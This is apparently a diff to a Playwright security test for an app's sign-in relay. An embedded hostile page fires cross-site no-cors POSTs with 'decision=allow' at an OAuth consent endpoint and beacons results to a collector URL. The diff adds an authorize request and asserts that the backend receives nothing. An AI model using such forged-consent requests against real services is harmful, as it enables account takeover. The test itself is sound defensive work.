@@ -284,7 +284,7 @@ new Image().src = '${collector}/report?attack=storage&got=' + encodeURIComponent
 });
 
 test.describe('the sign-in relay', () => {
-  test("posts no form that another site's page sends through it", async ({ page, request }) => {
+  test("forwards nothing that another site's page sends through it, a form above all", async ({ page, request }) => {
     const decide = (key: string) => `http://127.0.0.1:${appPort}/__relay/sign-in/${key}https/x.test/i/oauth2/decide`;
     await putPage(
       page,
@@ -294,6 +294,7 @@ test.describe('the sign-in relay', () => {
   for (const url of ${JSON.stringify([decide(''), decide(`s-${'0'.repeat(32)}/`)])}) {
     await fetch(url, { method: 'POST', mode: 'no-cors', headers: { 'content-type': 'application/x-www-form-urlencoded' }, body: 'state=s&decision=allow&handle=obcy' }).catch(() => {});
   }
+  await fetch(${JSON.stringify(`http://127.0.0.1:${appPort}/__relay/sign-in/https/x.test/i/oauth2/authorize`)}, { mode: 'no-cors' }).catch(() => {});
   new Image().src = '${collector}/report?attack=done&got=yes';
 })();
 </script>`,
@@ -301,6 +302,6 @@ test.describe('the sign-in relay', () => {
     await page.goto(`/gallery.html?${new URLSearchParams({ view: 'web-view', url: `${site}/testy/logowanie`, title: 'Strona' })}`);
     await expect(frame(page).getByRole('heading', { name: 'Logowanie obce' })).toBeVisible();
     await expect.poll(() => heard.some((h) => h.startsWith('/report?attack=done'))).toBe(true);
-    expect((await backend.log(request, 'x.test')).filter((r) => r.method === 'POST')).toEqual([]);
+    expect(await backend.log(request, 'x.test')).toEqual([]);
   });
 });
